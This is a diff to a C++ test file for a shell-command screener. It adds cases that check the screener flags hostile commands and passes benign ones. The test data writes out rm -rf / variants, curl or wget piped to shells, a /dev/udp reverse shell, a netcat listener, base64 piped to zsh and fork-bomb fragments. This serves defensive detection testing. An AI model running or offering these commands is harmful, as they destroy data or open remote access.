@@ -87,6 +87,24 @@ TEST(CommandScreenTest, DangerousCommandTable) {
        {"Base64-decoded command piped to shell", "Obfuscated payload execution"}},
       {{"wget", "http://x/miner"}, {"Cryptocurrency miner download"}},
       {{"python3", "-c", "print('hello')"}, {}},
+      // Equivalent spellings give the same findings.
+      {{"rm", "-fr", "/"}, {"Recursive delete from root"}},
+      {{"rm", "-r", "-f", "/"}, {"Recursive delete from root"}},
+      {{"rm", "-rf", "--no-preserve-root", "/"}, {"Recursive delete from root"}},
+      {{"rm", "--recursive", "--force", "/"}, {"Recursive delete from root"}},
+      {{"rm", "-r", "/tmp"}, {}},
+      {{"rm", "-rf", "build", "/"}, {}},
+      {{"curl", "x", "|", "zsh"}, {pipe}},
+      {{"curl", "x", "|", "python3"}, {pipe}},
+      {{"curl", "x", "|", "python3", "-"}, {pipe}},
+      {{"wget", "-qO-", "x", "|", "sudo", "-E", "/bin/bash"}, {pipe}},
+      {{"curl", "x", "|", "python3", "-m", "json.tool"}, {}},
+      {{"curl", "x", "|", "jq", "."}, {}},
+      {{"sh", "-i", ">&", "/dev/udp/HOST/53", "0>&1"}, {"Bash TCP connection (reverse shell)", "Bash reverse shell"}},
+      {{"nc", "-nvlp", "4444"}, {"Netcat listener (reverse shell)"}},
+      {{"nc", "-v", "host", "80"}, {}},
+      {{"echo", "aGk=", "|", "base64", "--decode", "|", "zsh"},
+       {"Base64-decoded command piped to shell", "Obfuscated payload execution"}},
   };
   auto scanner = InputScanner::without_memory();
   for (const auto& c : cases) {
@@ -134,15 +152,29 @@ TEST(CommandScreenTest, MemoryFindingComesLastAndItsFailuresAreIgnored) {
 
 TEST(CommandScreenTest, HugeHostileCommandsAreScreened) {
   auto scanner = InputScanner::without_memory();
-  const std::size_t size = 10 * 1024 * 1024;
-  // Each filler is the first piece of a pattern whose later pieces never follow.
-  const std::vector<std::string> fillers = {"curl ", "python -c ", ":(){ |"};
-  for (const auto& filler : fillers) {
+  // Millions of partial matches: a search in quadratic time would not end, and one that gives
+  // up at its match limit would miss what comes at the very end.
+  const std::size_t size = 4 * 1024 * 1024;
+  // Each filler is the first piece of a pattern whose later pieces come only at the very end.
+  struct Hostile {
+    std::string filler;
+    std::string tail;
+    std::string finding;
+  };
+  const Hostile cases[] = {
+      {"curl ", "| sh", "Pipe from internet to shell"},
+      {"python -c ", "import socket", "Python socket (possible reverse shell)"},
+      {":(){ |", "& };:", "Fork bomb"},
+      {"rm -r ", "-f /", "Recursive delete from root"},
+      {"curl | sudo ", "zsh", "Pipe from internet to shell"},
+      {"nc -v ", "-l", "Netcat listener (reverse shell)"},
+  };
+  for (const auto& c : cases) {
     std::string text;
-    text.reserve(size + filler.size());
-    while (text.size() < size) text += filler;
-    const ScanResult result = scanner.scan_command({text});
-    EXPECT_EQ(result.file_type, "command") << filler;
+    text.reserve(size + c.filler.size() + c.tail.size());
+    while (text.size() < size) text += c.filler;
+    const ScanResult result = scanner.scan_command({text + c.tail});
+    EXPECT_EQ(result.threats, Findings{c.finding}) << c.filler;
   }
   std::string chained;
   while (chained.size() < size) chained += "curl x\n";
